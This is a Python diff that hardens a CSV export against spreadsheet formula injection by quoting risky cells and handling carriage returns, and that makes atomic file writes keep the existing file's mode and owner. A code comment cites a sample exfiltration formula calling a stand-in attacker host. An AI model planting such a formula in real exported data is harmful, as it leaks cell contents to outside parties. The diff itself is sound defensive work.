@@ -10,6 +10,7 @@ import datetime as dt
 import io
 import math
 import os
+import stat
 import tempfile
 from collections.abc import Sequence
 from decimal import Decimal
@@ -229,24 +230,37 @@ def _json_value(value):
     return str(value)
 
 
-def _csv_text(value, null: str = "") -> str:
+# A spreadsheet runs a cell that starts with one of these as a formula; affiliate ids and
+# other texts come from outside parties (=HYPERLINK("http://evil.example/?"&A1) in a cell).
+_FORMULA_STARTS = ("=", "+", "-", "@", "\t", "\r")
+
+
+def _csv_text(value, null: str = "", *, formulas: bool = False) -> str:
     value = _json_value(value)
     if value is None:
         return null
     if isinstance(value, bool):
         return "true" if value else "false"
+    if isinstance(value, str):
+        # A leading quote makes a spreadsheet show the text as it is; numbers stay numbers.
+        return value if formulas or not value.startswith(_FORMULA_STARTS) else "'" + value
     return str(value)
 
 
-def format_csv(frame, *, null: str = "") -> str:
+def format_csv(frame, *, null: str = "", formulas: bool = False) -> str:
     """The data frame as CSV: a header of the column names, NULL as an empty field,
-    booleans as true/false, numbers in full."""
+    booleans as true/false, numbers in full. A text cell that a spreadsheet would run
+    as a formula gets a ``'`` before it, unless ``formulas`` (for programs)."""
     buffer = io.StringIO()
     writer = csv.writer(buffer, lineterminator="\n")
+    # The writer quotes a field with a line feed but not one with a carriage return,
+    # which a reader takes for the end of the row: such rows are quoted whole.
+    quoting_all = csv.writer(buffer, lineterminator="\n", quoting=csv.QUOTE_ALL)
     writer.writerow([str(name) for name in frame.columns])
     columns = [frame.iloc[:, i].tolist() for i in range(frame.shape[1])]
     for row in zip(*columns, strict=True):
-        writer.writerow([_csv_text(value, null) for value in row])
+        fields = [_csv_text(value, null, formulas=formulas) for value in row]
+        (quoting_all if any("\r" in field for field in fields) else writer).writerow(fields)
     return buffer.getvalue()
 
 
@@ -260,6 +274,24 @@ def frame_records(frame) -> list[dict]:
     ]
 
 
+# Bytes of the target's name kept in the temporary name: ".NAME." and mkstemp's eight
+# letters must stay within the 255 bytes a file name may have.
+_NAME_BYTES_KEPT = 200
+
+
+def _temporary_prefix(name: str) -> str:
+    kept = os.fsencode(name)[:_NAME_BYTES_KEPT]
+    return "." + os.fsdecode(kept) + "."
+
+
+def _current_mode_and_owner(target: Path) -> tuple[int, tuple[int, int]] | None:
+    try:
+        found = os.stat(target)
+    except OSError:
+        return None
+    return stat.S_IMODE(found.st_mode), (found.st_uid, found.st_gid)
+
+
 def write_file(
     path: str | os.PathLike,
     text: str | bytes,
@@ -268,10 +300,13 @@ def write_file(
     owner: tuple[int, int] | None = None,
 ) -> None:
     """Write ``text`` to a temporary file beside ``path`` and rename it into place, so
-    that ``path`` never holds half a result. The file gets ``mode`` and ``owner`` (uid,
-    gid) of the file it replaces, else what a new file gets."""
+    that ``path`` never holds half a result. The file gets the mode and owner (uid, gid)
+    that the file it replaces has at that moment (a chmod made while the report ran is
+    kept), else ``mode`` and ``owner``, else what a new file gets."""
     target = Path(path)
-    fd, temporary = tempfile.mkstemp(dir=target.absolute().parent, prefix=f".{target.name}.")
+    fd, temporary = tempfile.mkstemp(
+        dir=target.absolute().parent, prefix=_temporary_prefix(target.name)
+    )
     try:
         if isinstance(text, bytes):
             with os.fdopen(fd, "wb") as fh:
@@ -279,6 +314,9 @@ def write_file(
         else:
             with os.fdopen(fd, "w", encoding="utf-8", newline="") as fh:
                 fh.write(text)
+        current = _current_mode_and_owner(target)
+        if current is not None:
+            mode, owner = current
         if mode is None:
             umask = os.umask(0)
             os.umask(umask)
